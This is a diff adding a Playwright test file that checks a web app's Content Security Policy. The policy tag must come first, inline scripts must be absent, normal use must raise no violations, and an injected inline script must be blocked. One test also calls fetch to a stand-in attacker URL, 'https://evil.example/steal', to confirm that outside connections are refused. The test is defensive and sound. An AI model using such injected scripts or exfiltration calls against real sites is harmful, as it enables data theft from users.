@@ -1,0 +1,56 @@
+import { test as plainTest } from '@playwright/test';
+import { expect, openApp, test } from './support/fixtures';
+
+// The built app carries its Content Security Policy as the first tag after the character set.
+
+const policyOf = (html: string) => /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html)?.[1];
+
+test('the built index.html has the policy before any script and no inline script', async ({ request }) => {
+  const html = await (await request.get('/')).text();
+  const policy = policyOf(html);
+  expect(policy, 'Content Security Policy meta tag').toBeDefined();
+  expect(policy).toContain("script-src 'self'");
+  expect(policy).not.toContain("'unsafe-eval'");
+  expect(html.indexOf('Content-Security-Policy')).toBeLessThan(html.indexOf('<script'));
+  // Every script is a file of the app's own.
+  const scripts = [...html.matchAll(/<script\b([^>]*)>([\s\S]*?)<\/script>/g)];
+  expect(scripts.length).toBeGreaterThan(0);
+  for (const [, attributes, body] of scripts) {
+    expect(attributes).toMatch(/src="\/assets\//);
+    expect(body.trim()).toBe('');
+  }
+});
+
+test('the app runs under the policy: starting and opening screens reports no violation', async ({ page }) => {
+  await page.addInitScript(() => {
+    document.addEventListener('securitypolicyviolation', (event) => console.error(`CSP: ${event.violatedDirective} ${event.blockedURI}`));
+  });
+  await openApp(page, { route: '/chat' });
+  await expect(page.getByRole('log', { name: 'Nachrichten' })).toBeVisible();
+  // The fixture fails the test on the console error of any violation.
+});
+
+// Without the fixture: this test provokes violations on purpose.
+plainTest('the policy is enforced: an injected inline script and a foreign connection are blocked', async ({ page }) => {
+  const violations: string[] = [];
+  await page.exposeFunction('reportViolation', (text: string) => violations.push(text));
+  await page.addInitScript(() => {
+    document.addEventListener('securitypolicyviolation', (event) =>
+      (window as unknown as { reportViolation: (t: string) => void }).reportViolation(event.violatedDirective),
+    );
+  });
+  await page.route(/^https?:\/\/(?!127\.0\.0\.1|localhost)/, (route) => route.fulfill({ status: 200, body: '{}' }));
+  await page.goto('/');
+  const ran = await page.evaluate(async () => {
+    const script = document.createElement('script');
+    script.textContent = 'window.__inlineRan = true';
+    document.head.append(script);
+    const fetched = await fetch('https://evil.example/steal').then(
+      () => true,
+      () => false,
+    );
+    return { inline: (window as unknown as { __inlineRan?: boolean }).__inlineRan === true, fetched };
+  });
+  expect(ran).toEqual({ inline: false, fetched: false });
+  await expect.poll(() => violations.sort()).toEqual(['connect-src', 'script-src-elem']);
+});
